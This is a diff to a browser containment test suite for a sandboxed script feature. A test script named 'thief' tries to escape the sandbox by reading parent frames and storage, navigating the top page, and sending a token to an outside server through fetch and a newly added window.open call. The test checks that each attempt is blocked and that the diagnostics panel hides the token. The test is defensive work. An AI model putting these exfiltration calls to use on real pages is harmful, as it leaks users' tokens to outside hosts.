@@ -33,6 +33,7 @@ describe('containment', () => {
          grandparentHost: () => typeof parent.parent.__qxCardLab,
          ownStorage: () => String(parent.localStorage.getItem('qx-token')),
          navigate: () => { top.location.href = '${outside.url}/nav'; return 'navigated'; },
+         opened: () => String(open('${outside.url}/open?t=${TOKEN}')),
        };
        for (const [k, f] of Object.entries(tries)) { try { console.log(k, '=', f()); } catch (e) { console.log(k, '!', e.name); } }
        fetch('${outside.url}/fetch?t=${TOKEN}').catch(() => console.log('fetch failed'));
@@ -49,8 +50,10 @@ describe('containment', () => {
       '[窃贼] ownStorage = null',
       expect.stringMatching(/^\[窃贼\] navigate ! (SecurityError|TypeError)$/),
     ]);
+    expect(lines).toContain('[窃贼] opened = null');
     // The diagnostics panel names the blocked attempt by its origin only.
     await page.waitForFunction(() => (document.querySelector('section.script[data-script-id="窃贼"] .diagnostics')?.textContent ?? '').includes('network:connect-src'));
+    await page.waitForFunction(() => (document.querySelector('section.script[data-script-id="窃贼"] .diagnostics')?.textContent ?? '').includes('network:open'));
     const shown = await page.textContent('section.script[data-script-id="窃贼"] .diagnostics');
     expect(shown).toContain(outside.url);
     expect(shown).not.toContain(TOKEN);
